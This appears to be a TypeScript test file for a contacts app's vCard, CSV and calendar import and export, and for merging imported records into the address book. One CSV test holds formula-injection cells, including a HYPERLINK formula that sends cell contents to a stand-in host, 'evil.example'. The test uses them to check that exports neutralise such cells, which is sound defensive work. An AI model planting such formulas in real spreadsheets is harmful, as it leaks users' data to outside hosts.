// Connect's exchange: vCard and CSV read and written (and read back by ical.js and
// python3-vobject), cards that vobject wrote, the merge into the book and calendar history.
import { describe, test } from "node:test";
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { dirname, join } from "node:path";
import { fileURLToPath } from "node:url";
import fc from "fast-check";
import ICAL from "ical.js";
import {
  CSV_COLUMNS, INSERT_BATCH_ROWS, MAX_IMPORT_RECORDS, buildCsvExport, createCalendarMatcher, buildVcardExport, calendarToast, escapeVcardVal, importToast, logCalendarHistory,
  mergeIntoBook, parseContactsCsvText, parseIcsEvents, parseVcardText, parseVcardTextInSlices, unescapeVcardVal, unfoldRfcLines
} from "../../../apps/people/exchange.js";
import { unzipArchive } from "../../../runtime/docs/doc_io.ts";
import { convertWithLibreOffice, hasLibreOffice } from "../../helpers/libreoffice.ts";
import { fullName } from "../../../apps/people/people_model.js";
import { parseCsv, toCsv } from "./page_sdk.ts";

const FIXTURES = join(dirname(fileURLToPath(import.meta.url)), "..", "..", "fixtures", "people");
const PYTHON = "/usr/bin/python3";
const vobjectMissing = (() => {
  try {
    execFileSync(PYTHON, ["-c", "import vobject"], { stdio: "pipe" });
    return false;
  } catch {
    if (process.env.VELMORA_REQUIRE_BROWSER === "1") throw new Error("python3-vobject is missing (Debian's python3-vobject)");
    return "python3-vobject is not installed (Debian's python3-vobject)";
  }
})();

/** What python3-vobject reads from a vCard text: per card, its name parts, e-mail, birthday and note. */
function readWithVobject(text: string): Array<Record<string, string>> {
  const script = [
    "import sys, json, vobject",
    "out = []",
    "for card in vobject.readComponents(sys.stdin.read(), validate=True):",
    "    get = lambda name: getattr(card, name).value if hasattr(card, name) else ''",
    "    n = card.n.value",
    "    out.append({'family': n.family, 'given': n.given, 'fn': get('fn'), 'email': get('email'), 'bday': get('bday'), 'note': get('note'), 'org': ';'.join(get('org') or [])})",
    "print(json.dumps(out))",
  ].join("\n");
  return JSON.parse(execFileSync(PYTHON, ["-c", script], { input: text, encoding: "utf8" }));
}

const maya = {
  firstName: "Maya", lastName: "O'Neil; Okafor", organization: "Harbor, Studio", role: "Art Director", email: "maya@harbor.example", phone: "+1 555 0100",
  city: "Lisbon", birthday: "Dec 4", website: "https://harbor.example", circle: "Creative", howWeMet: "Design week", personalNotes: "Oat flat white\nTwo kids", workNotes: "Back\\slash",
};

describe("content lines and escapes", () => {
  test("escapes round-trip and unfolding joins continued lines", () => {
    for (const value of ["plain", "a;b,c", "back\\slash", "two\nlines", "\\n literally", ";;,,\\\\"]) {
      assert.equal(unescapeVcardVal(escapeVcardVal(value)), value.trim(), value);
    }
    assert.equal(unescapeVcardVal("A\\Nb\\,c\\;d\\\\e\\x"), "A\nb,c;d\\e\\x");
    assert.deepEqual(unfoldRfcLines("NOTE:one\r\n two\n\tthree\r\nFN:x"), ["NOTE:onetwothree", "FN:x"]);
  });

  test("lines break only at line feeds; a carriage return counts only right before one", () => {
    const cases: Array<[string, string[]]> = [
      ["", [""]],
      ["\r", ["\r"]],
      ["A:1\rB:2\r\n", ["A:1\rB:2", ""]],
      ["A:1\r\r\nB:2\r", ["A:1\r", "B:2\r"]],
      [" lead\n second", [" leadsecond"]],
      ["A:1\r\n \r\n\t\nB", ["A:1", "B"]],
      ["A:x\n  two blanks\n\r\n", ["A:x two blanks", "", ""]],
    ];
    for (const [source, lines] of cases) assert.deepEqual(unfoldRfcLines(source), lines, JSON.stringify(source));
  });

  test("names match in any case and lines are trimmed of any white space", () => {
    const cases: Array<[string, Record<string, string>]> = [
      ["Begin:vCard\nfN:Ana Lima\ntitle;lang=pt:Chefe\nEnd:VCard", { firstName: "Ana", role: "Chefe" }],
      ["\u00a0BEGIN:VCARD\u3000\n\ufeffN:Lima;Ana\u00a0\n\u2028END:VCARD\u00a0", { firstName: "Ana", lastName: "Lima" }],
      // "ı" upper-cases to "I", as in the name TITLE; "é" is no letter of any name.
      ["BEGIN:VCARD\nFN:A B\ntıtle:Chef\nnoté:x\nEND:VCARD", { role: "Chef", personalNotes: "" }],
      ["BEGIN:VCARD\nFN:A B\nx-connect-birthday:Dec 4\nORG:Trailing\\\nEND:VCARD", { birthday: "Dec 4", organization: "" }],
      ["BEGIN:VCARD\nFN:A B\nNOTE\n:x\nEMAIL :a@b.c\nEND:VCARD", { email: "", personalNotes: "" }],
    ];
    for (const [source, fields] of cases) {
      const [card] = parseVcardText(source);
      for (const [key, value] of Object.entries(fields)) assert.equal((card as any)[key], value, `${JSON.stringify(source)} → ${key}`);
    }
  });
});

describe("parseVcardText", () => {
  test("names, single values and dropped cards", () => {
    const cases: Array<[string, Array<Record<string, string>>]> = [
      ["BEGIN:VCARD\nFN:Ana Maria da Silva\nEND:VCARD", [{ firstName: "Ana", lastName: "Maria da Silva" }]],
      ["BEGIN:VCARD\nN:Okafor;Maya;;;\nFN:Someone Else\nEND:VCARD", [{ firstName: "Maya", lastName: "Okafor" }]],
      ["BEGIN:VCARD\nFN:Someone Else\nN:Okafor;Maya;;;\nEND:VCARD", [{ firstName: "Maya", lastName: "Okafor" }]],
      ["BEGIN:VCARD\nEMAIL:lee.park@example.com\nEND:VCARD", [{ firstName: "lee.park", email: "lee.park@example.com" }]],
      ["BEGIN:VCARD\nTEL:+1 555 0199\nEND:VCARD", []],
      ["", []],
      ["BEGIN:VCARD\nN:O\\;Neil;Sam;;;\nNOTE:one \\\\ two\nEND:VCARD", [{ lastName: "O;Neil", personalNotes: "one \\ two" }]],
      ["BEGIN:VCARD\nFN:A B\nCATEGORIES:Angel investors,Friends\nEND:VCARD", [{ circle: "Investors" }]],
      ["BEGIN:VCARD\nFN:A B\nCATEGORIES:Partners\nEND:VCARD", [{ circle: "Clients & Partners" }]],
      ["begin:vcard\nFN:A B\nEMAIL:first@x.io\nEMAIL:second@x.io\nitem1.TEL:+1\nTEL;TYPE=CELL:+2\nADR:;;;;Ontario;;\nend:vcard", [{ email: "first@x.io", phone: "+2", city: "Ontario" }]],
    ];
    for (const [text, expected] of cases) {
      const got = parseVcardText(text);
      assert.equal(got.length, expected.length, text);
      expected.forEach((fields, i) => {
        for (const [key, value] of Object.entries(fields)) assert.equal((got[i] as any)[key], value, `${text} → ${key}`);
      });
    }
  });

  test("cards written by python3-vobject, folded at 75 octets inside escapes and characters", () => {
    const source = readFileSync(join(FIXTURES, "vobject-cards.vcf"), "utf8");
    assert.ok(source.split("\r\n").some((line) => line.startsWith(" ")), "the fixture holds folded lines");
    const [zoe, kwame] = parseVcardText(source);
    assert.deepEqual(
      [zoe.firstName, zoe.lastName, zoe.organization, zoe.role, zoe.email, zoe.phone, zoe.city, zoe.birthday, zoe.website, zoe.circle],
      ["Zoë", "Øverland-Jørgensen", "Fjord; Søn & Co", "Principal, Design", "zoe@fjord.example", "+47 22 33 44 55", "Tromsø", "1990-02-14", "https://fjord.example/zoe", "Creative"],
    );
    assert.equal(zoe.personalNotes, "Met at the Bergen design week — loves cardamom buns, café au lait, and long walks; ask about the ferry project.\nSecond line with a backslash \\ kept.");
    assert.deepEqual([kwame.firstName, kwame.organization, kwame.circle, kwame.city], ["Kwame", "Seed Fund Partners", "Investors", "Accra"]);
  });
});

describe("buildVcardExport", () => {
  test("the lines written, and the book read back", () => {
    const text = buildVcardExport([maya, { firstName: "Bo", lastName: "", birthday: "1988-07-09" }, { firstName: "", lastName: "" }]);
    const first = text.split("\r\n").slice(0, 14);
    assert.deepEqual(first, [
      "BEGIN:VCARD", "VERSION:3.0", "N:O'Neil\\; Okafor;Maya;;;", "FN:Maya O'Neil\\; Okafor", "ORG:Harbor\\, Studio", "TITLE:Art Director",
      "EMAIL;TYPE=INTERNET:maya@harbor.example", "TEL;TYPE=CELL:+1 555 0100", "ADR;TYPE=HOME:;;;Lisbon;;;", "X-CONNECT-BIRTHDAY:Dec 4",
      "URL:https://harbor.example", "CATEGORIES:Creative", "NOTE:Met: Design week | Oat flat white\\nTwo kids | Back\\\\slash", "END:VCARD",
    ]);
    assert.ok(text.includes("\r\nBDAY:1988-07-09\r\n"), "a whole date is a BDAY");
    assert.ok(!text.endsWith("\r\n"));
    const back = parseVcardText(text);
    assert.equal(back.length, 3);
    assert.deepEqual([back[2].firstName, back[2].lastName], ["Unnamed", "Person"], "a person without a name is written as one");
    assert.deepEqual(
      [back[0].lastName, back[0].organization, back[0].city, back[0].birthday, back[0].circle, back[0].personalNotes, back[1].birthday],
      ["O'Neil; Okafor", "Harbor, Studio", "Lisbon", "Dec 4", "Creative", "Met: Design week | Oat flat white\nTwo kids | Back\\slash", "1988-07-09"],
    );
  });

  test("ical.js reads every card", () => {
    const book = [maya, { firstName: "Bo", birthday: "1988-07-09" }, { firstName: "Cy", lastName: "Long", personalNotes: "x".repeat(400) }];
    const parsed = ICAL.parse(buildVcardExport(book)) as any[];
    const cards = (Array.isArray(parsed[0]) ? parsed : [parsed]).map((jcal) => new ICAL.Component(jcal));
    assert.deepEqual(cards.map((c) => c.getFirstPropertyValue("fn")).slice(1), ["Bo", "Cy Long"]);
    assert.deepEqual([cards.length, cards[0].getFirstPropertyValue("email"), cards[1].getFirstPropertyValue("bday")?.toString()], [3, "maya@harbor.example", "1988-07-09"]);
  });

  test("python3-vobject reads every card, strictly", { skip: vobjectMissing }, () => {
    const cards = readWithVobject(buildVcardExport([maya, { firstName: "Bo", lastName: "Lund", birthday: "1988-07-09" }]));
    assert.deepEqual(cards.map((c) => [c.family, c.given, c.fn]), [["O'Neil; Okafor", "Maya", "Maya O'Neil; Okafor"], ["Lund", "Bo", "Bo Lund"]]);
    assert.deepEqual([cards[0].email, cards[0].org, cards[0].bday, cards[1].bday], ["maya@harbor.example", "Harbor, Studio", "", "1988-07-09"]);
    assert.equal(cards[0].note, "Met: Design week | Oat flat white\nTwo kids | Back\\slash");
  });
});

describe("CSV", () => {
  test("the export's 13 columns, and what reading it back keeps", () => {
    const text = buildCsvExport([{ ...maya, cadenceDays: 45 }], toCsv);
    const lines = text.split("\n");
    assert.equal(lines[0], CSV_COLUMNS.join(","));
    assert.equal(CSV_COLUMNS.length, 13);
    const [back] = parseContactsCsvText(text, parseCsv);
    assert.deepEqual(
      [back.firstName, back.lastName, back.organization, back.role, back.email, back.city, back.circle, back.howWeMet, back.personalNotes, back.birthday],
      ["Maya", "O'Neil; Okafor", "Harbor, Studio", "Art Director", "maya@harbor.example", "Lisbon", "Creative", "Design week", "Oat flat white\nTwo kids", ""],
    );
  });

  test("cells a spreadsheet would run as formulas are written as text, LibreOffice reads them so, and an import takes them back as they were", async (t) => {
    const hostile = ["=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "+1 555 0101", "-2+3", "@SUM(A1)", "\tcmd", "\r=1+1"];
    const person = { ...maya, firstName: hostile[0], phone: hostile[1], role: hostile[2], organization: hostile[3], city: hostile[4], personalNotes: hostile[5] };
    const csv = buildCsvExport([person], toCsv);
    const [back] = parseContactsCsvText(csv, parseCsv);
    assert.deepEqual([back.firstName, back.phone, back.role, back.organization], hostile.slice(0, 4));
    assert.deepEqual([back.city, back.personalNotes], ["cmd", "=1+1"], "read back trimmed, as every cell is");
    if (!hasLibreOffice()) return t.skip("LibreOffice is not installed");
    const dir = mkdtempSync(join(tmpdir(), "connect-csv-"));
    try {
      writeFileSync(join(dir, "connect-directory.csv"), csv);
      const [xlsx] = await convertWithLibreOffice([join(dir, "connect-directory.csv")], "xlsx", dir);
      const book = (await unzipArchive(readFileSync(xlsx))).entries;
      assert.doesNotMatch(book["xl/worksheets/sheet1.xml"].text(), /<f[ >]/, "no cell is a formula");
      assert.match(book["xl/sharedStrings.xml"].text(), /<t xml:space="preserve">&apos;=HYPERLINK\(/, "the formula is a text");
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });

  test("a file holding more people or events than one import reads says how many it left out", () => {
    const rows = 100_000;
    const csv = ["First Name,Email", ...Array.from({ length: rows }, (_, i) => `P${i},p${i}@x.example`)].join("\n");
    const vcf = Array.from({ length: 25_000 }, (_, i) => `BEGIN:VCARD\r\nFN:P${i}\r\nEND:VCARD`).join("\r\n");
    const ics = ["BEGIN:VCALENDAR", ...Array.from({ length: 20_001 }, (_, i) => `BEGIN:VEVENT\r\nSUMMARY:E${i}\r\nEND:VEVENT`), "END:VCALENDAR"].join("\r\n");
    const cases: Array<[string, () => { length: number; leftOut?: number }, number, number]> = [
      ["CSV", () => parseContactsCsvText(csv, parseCsv), MAX_IMPORT_RECORDS, rows],
      ["vCard", () => parseVcardText(vcf), MAX_IMPORT_RECORDS, 25_000],
      ["calendar", () => parseIcsEvents(ics), MAX_IMPORT_RECORDS, 20_001],
      ["a small CSV", () => parseContactsCsvText("Email\na@x.example\n,\nb@x.example", parseCsv), 2, 2],
    ];
    for (const [label, parse, read, found] of cases) {
      const records = parse();
      assert.deepEqual([records.length, records.length + (records.leftOut ?? 0)], [read, found], label);
    }
    assert.deepEqual(
      [importToast({ created: 19_990, enriched: 10 }, 20_000, 100_000), importToast({ created: 2, enriched: 0 }, 2, 2)],
      ["Imported the first 20,000 of 100,000 contacts. 19,990 new and 10 enriched; one import reads at most 20,000.", "Imported contacts (2 new, 0 enriched)"],
    );
  });

  test("a header found on a later line, columns by normalised name, leftmost non-empty value", () => {
    const cases: Array<[string, Array<Record<string, string>>]> = [
      ["Exported contacts\n\nFirst Name,Last Name,E-mail Address\nAda,Lovelace,ada@example.com", [{ firstName: "Ada", lastName: "Lovelace", email: "ada@example.com" }]],
      ["Given Name,Title,Job Title\nBo,,Engineer\nCy,Owner,Engineer", [{ firstName: "Bo", role: "Engineer" }, { firstName: "Cy", role: "Owner" }]],
      ["Full Name,Email,Group\nDee Ann Marsh,,Board advisors\n,ed@example.com,\n,,", [{ firstName: "Dee", lastName: "Ann Marsh", circle: "Mentors" }, { firstName: "ed", email: "ed@example.com", circle: "Inner Circle" }]],
      ["nothing,here\n1,2", []],
      ["", []],
    ];
    for (const [text, expected] of cases) {
      const got = parseContactsCsvText(text, parseCsv);
      assert.equal(got.length, expected.length, text);
      expected.forEach((fields, i) => {
        for (const [key, value] of Object.entries(fields)) assert.equal((got[i] as any)[key], value, `${text} → ${key}`);
      });
    }
  });
});

/** A writer over an in-memory table that numbers inserted rows, as the data API does. */
function memoryRows() {
  const written: Array<[string, string, Record<string, any>]> = [];
  let n = 0;
  return {
    written,
    contacts: {
      async insertMany(records: Array<Record<string, any>>) { written.push(["insert", String(records.length), records]); return records.map((r) => ({ ...r, _created_at: NOW_ISO })); },
      async update(id: string, patch: Record<string, any>) { written.push(["update", id, patch]); return patch; },
    },
    any: {
      async insert(collection: string, record: Record<string, any>) { written.push(["insert", collection, record]); return { ...record, id: "id_m" + ++n }; },
      async update(collection: string, id: string, patch: Record<string, any>) { written.push(["update", collection + "/" + id, patch]); return patch; },
    },
  };
}

const NOW_ISO = "2026-11-28T12:00:00.000Z";

describe("mergeIntoBook", () => {
  test("e-mail first, the name only where neither side has one; one new person imported twice is one contact", async () => {
    const book: any[] = [
      { id: "c1", firstName: "Maya", lastName: "Okafor", email: "Maya@Harbor.example ", phone: "+1 555 0100", website: "" },
      { id: "c2", firstName: "Sam", lastName: "Lee", email: "sam@one.example", phone: "", city: "" },
      { id: "c3", firstName: "Jo", lastName: "Park", email: "", phone: "" },
    ];
    const rows = memoryRows();
    const imported = parseVcardText([
      "BEGIN:VCARD\nFN:M. Okafor\nEMAIL:maya@harbor.example\nTEL:+44 20 0000\nURL:https://maya.example\nEND:VCARD",
      "BEGIN:VCARD\nFN:Sam Lee\nEMAIL:sam@other.example\nTEL:+1 999\nEND:VCARD",
      "BEGIN:VCARD\nFN:Jo Park\nTEL:+1 777\nEND:VCARD",
      "BEGIN:VCARD\nFN:New Person\nEMAIL:new@example.com\nEND:VCARD",
      "BEGIN:VCARD\nFN:New Person\nEMAIL:new@example.com\nTITLE:Chef\nEND:VCARD",
    ].join("\n"));
    const counts = await mergeIntoBook(book, imported, rows.contacts, NOW_ISO);
    assert.deepEqual(counts, { created: 2, enriched: 3 });
    const byName = Object.fromEntries(book.map((c) => [c.firstName, c]));
    assert.deepEqual([byName.Maya.phone, byName.Maya.website, byName.Maya.lastName], ["+1 555 0100", "https://maya.example", "Okafor"], "the existing phone is kept");
    assert.equal(book.find((c) => c.id === "c2").phone, "", "a namesake with an e-mail of their own fills nothing");
    assert.equal(byName.Jo.phone, "+1 777");
    assert.deepEqual(book.slice(0, 2).map((c) => [c.firstName, c.email, c._created_at]), [["New", "new@example.com", NOW_ISO], ["Sam", "sam@other.example", NOW_ISO]]);
    assert.equal(byName.New.role, "Chef", "the second record enriched the first before it was written");
    assert.match(byName.New.id, /^id_[0-9a-f]{10}$/);
    assert.deepEqual(rows.written.map((w) => w[0] + " " + w[1]), ["update c1", "insert 1", "update c3", "insert 1"], "in the file's order");
    const inserted = rows.written.filter((w) => w[0] === "insert").flatMap((w) => w[2] as any[]);
    assert.deepEqual([inserted[0].howWeMet, inserted[0].cadenceDays, inserted[0].lastTouchIso, inserted[0].favorite, inserted[0].circle], ["Imported contact", 30, NOW_ISO, false, "Inner Circle"]);
  });

  test("new people go in batches; one imported twice across a batch boundary is enriched by an update", async () => {
    const book: any[] = [];
    const rows = memoryRows();
    const text = Array.from({ length: INSERT_BATCH_ROWS + 1 }, (_, i) => `BEGIN:VCARD\nFN:P ${i}\nEMAIL:p${i}@x.io\nEND:VCARD`).join("\n") + "\nBEGIN:VCARD\nFN:P 0\nEMAIL:p0@x.io\nTEL:+1\nEND:VCARD";
    assert.deepEqual(await mergeIntoBook(book, parseVcardText(text), rows.contacts, NOW_ISO), { created: INSERT_BATCH_ROWS + 1, enriched: 1 });
    assert.deepEqual(rows.written.map((w) => w[0] + " " + (w[0] === "insert" ? w[1] : "")), ["insert " + INSERT_BATCH_ROWS, "insert 1", "update "]);
    assert.equal(book.length, INSERT_BATCH_ROWS + 1);
    assert.equal(book.find((c) => c.email === "p0@x.io").phone, "+1");
  });

  test("a failed write stops the merge there and keeps what came before", async () => {
    let calls = 0;
    const rows = {
      async insertMany(records: Array<Record<string, any>>) { return records; },
      async update() { if (++calls === 2) throw new Error("Record not found"); return {}; },
    };
    const book: any[] = [{ id: "a", firstName: "A", lastName: "One" }, { id: "b", firstName: "B", lastName: "Two" }];
    const file = "BEGIN:VCARD\nFN:A One\nTEL:1\nEND:VCARD\nBEGIN:VCARD\nFN:New Person\nEND:VCARD\nBEGIN:VCARD\nFN:B Two\nTEL:2\nEND:VCARD\nBEGIN:VCARD\nFN:Later Person\nEND:VCARD";
    await assert.rejects(mergeIntoBook(book, parseVcardText(file), rows, NOW_ISO), /Record not found/);
    assert.deepEqual(book.map((c) => [c.firstName, c.phone ?? ""]), [["New", ""], ["A", "1"], ["B", ""]]);
  });
});

describe("calendar history", () => {
  const calendar = (events: string[]) => ["BEGIN:VCALENDAR", "VERSION:2.0", ...events, "END:VCALENDAR"].join("\r\n");
  const event = (lines: string[]) => ["BEGIN:VEVENT", ...lines, "END:VEVENT"].join("\r\n");

  test("matching, kinds, the 15:00 UTC time, nested alarms ignored, and a second import logging nothing", async () => {
    const contacts: any[] = [
      { id: "c1", firstName: "Maya", lastName: "Okafor", email: "maya@harbor.example", lastTouchIso: "2026-11-01T10:00:00.000Z" },
      { id: "c2", firstName: "Bo", lastName: "", email: "bo@x.example", lastTouchIso: "2026-12-30T10:00:00.000Z" },
      { id: "c3", firstName: "Al", lastName: "", email: "" },
    ];
    const moments: any[] = [];
    const text = calendar([
      event(["UID:lunch-1", "SUMMARY:Lunch with Maya Okafor", "DTSTART;TZID=Europe/Lisbon:20261120T093000", "DESCRIPTION:Talked about the\\, launch",
        "BEGIN:VALARM", "ACTION:DISPLAY", "DESCRIPTION:Reminder", "END:VALARM"]),
      event(["UID:team-2", "SUMMARY:Weekly teamwork sync", "DTSTART:20261201T170000Z", "ATTENDEE;CN=Bo:mailto:bo@x.example"]),
      event(["UID:al-3", "SUMMARY:Call Al", "DTSTART:20261202"]),
      event(["UID:none-4", "SUMMARY:Dentist", "DTSTART:20261203T080000Z"]),
      event(["UID:empty-5", "DTSTART:20261203T080000Z", "ATTENDEE:mailto:maya@harbor.example"]),
    ]);
    const events = parseIcsEvents(text);
    assert.equal(events[0].description, "Talked about the, launch", "the alarm's DESCRIPTION is not the event's");
    const rows = memoryRows();
    assert.equal(await logCalendarHistory(contacts, moments, events, rows.any, NOW_ISO), 2);
    assert.deepEqual(moments.map((m) => [m.contactId, m.kind, m.occurredIso, m.summary]), [
      ["c2", "coffee", "2026-12-01T15:00:00.000Z", "Weekly teamwork sync"],
      ["c1", "dinner", "2026-11-20T15:00:00.000Z", "Lunch with Maya Okafor — Talked about the, launch"],
    ]);
    assert.equal(contacts[0].lastTouchIso, "2026-11-20T15:00:00.000Z");
    assert.equal(contacts[1].lastTouchIso, "2026-12-30T10:00:00.000Z", "an older event leaves the last touch");
    assert.deepEqual(rows.written.filter((w) => w[0] === "update").map((w) => w[1]), ["contacts/c1"]);
    const skipped = { logged: 0, nobody: 0 };
    assert.equal(await logCalendarHistory(contacts, moments, parseIcsEvents(text), rows.any, NOW_ISO, skipped), 0, "the same file again logs nothing");
    assert.deepEqual(skipped, { logged: 2, nobody: 3 }, "the two logged before, and the call with Al, the dentist and the event without summary");
    assert.equal(moments.length, 2);
    assert.deepEqual([0, 1, 2].map((n) => calendarToast(n)), ["No matching people found in calendar events", "Logged 1 calendar moment to matching people", "Logged 2 calendar moments to matching people"]);
    assert.deepEqual(
      [
        calendarToast(0, skipped),
        calendarToast(1, { logged: 1, nobody: 0 }),
        calendarToast(0, { logged: 0, nobody: 4 }, { read: 20_000, found: 20_001 }),
      ],
      [
        "No new calendar moments: skipped 2 already logged and 3 naming nobody in the book",
        "Logged 1 calendar moment to matching people; skipped 1 already logged",
        "No matching people found in calendar events; read the first 20,000 of 20,001 events",
      ],
    );
  });

  test("an event without a date logs at the current time; an event naming nobody logs nothing", async () => {
    const contacts: any[] = [{ id: "c1", firstName: "Maya", lastName: "Okafor", email: "" }];
    const moments: any[] = [];
    const rows = memoryRows();
    const text = calendar([event(["SUMMARY:Coffee with maya okafor"]), event(["SUMMARY:Coffee with Maya", "DTSTART:20261101T100000Z"])]);
    assert.equal(await logCalendarHistory(contacts, moments, parseIcsEvents(text), rows.any, NOW_ISO), 1);
    assert.deepEqual([moments[0].kind, moments[0].occurredIso], ["coffee", NOW_ISO]);
  });
});

test("the calendar's person lookup finds what scanning the whole book finds", () => {
  // Small alphabets, so that names and addresses overlap, sit inside each other and repeat.
  const piece = fc.stringMatching(/^[ab.@ -]{0,6}$/);
  const person = fc.record({ firstName: piece, lastName: piece, email: fc.oneof(piece, fc.constantFrom("a@b", "ab@b.a", "b@a.b", "a b@b", "A@B")) });
  fc.assert(fc.property(fc.array(person, { maxLength: 8 }), fc.array(fc.oneof(piece, fc.constantFrom("a@b", "mailto:ab@b.a", "<b@a.b>", "aaaa", "ab ab")), { maxLength: 6 }), (book, parts) => {
    const contacts = book.map((c, i) => ({ ...c, id: "c" + i }));
    const hay = parts.join(" ").toLowerCase();
    const scanned = contacts.find((c) => {
      const email = c.email.trim().toLowerCase();
      const name = fullName(c).toLowerCase();
      return (email && hay.includes(email)) || (name.length > 3 && name !== "unnamed person" && hay.includes(name));
    }) ?? null;
    assert.equal(createCalendarMatcher(contacts)(hay), scanned, JSON.stringify({ contacts, hay }));
  }), { numRuns: 2000, seed: 101 });
});

describe("a file past the record bound", () => {
  const past = MAX_IMPORT_RECORDS + 5;
  const vcards = Array.from({ length: past }, (_, i) => `BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Person ${i}\r\nEND:VCARD`).join("\r\n");
  const csv = "First Name,Email\n" + Array.from({ length: past }, (_, i) => `P${i},p${i}@example.com`).join("\n");
  const ics = "BEGIN:VCALENDAR\r\n" + Array.from({ length: past }, (_, i) => `BEGIN:VEVENT\r\nUID:e${i}\r\nSUMMARY:Coffee ${i}\r\nEND:VEVENT`).join("\r\n") + "\r\nEND:VCALENDAR\r\n";
  const cases: Array<[string, () => Promise<any> | any]> = [
    ["vCard", () => parseVcardText(vcards)],
    ["vCard in slices", () => parseVcardTextInSlices(vcards, async () => true)],
    ["CSV", () => parseContactsCsvText(csv, parseCsv)],
    ["calendar", () => parseIcsEvents(ics)],
  ];
  test("each reader keeps the first records and counts those it left out", async () => {
    for (const [name, read] of cases) {
      const records = await read();
      assert.deepEqual([records.length, records.leftOut], [MAX_IMPORT_RECORDS, 5], name);
    }
    assert.equal(parseVcardText("BEGIN:VCARD\r\nFN:Ann\r\nEND:VCARD").leftOut, 0, "a whole file leaves nothing out");
  });
});
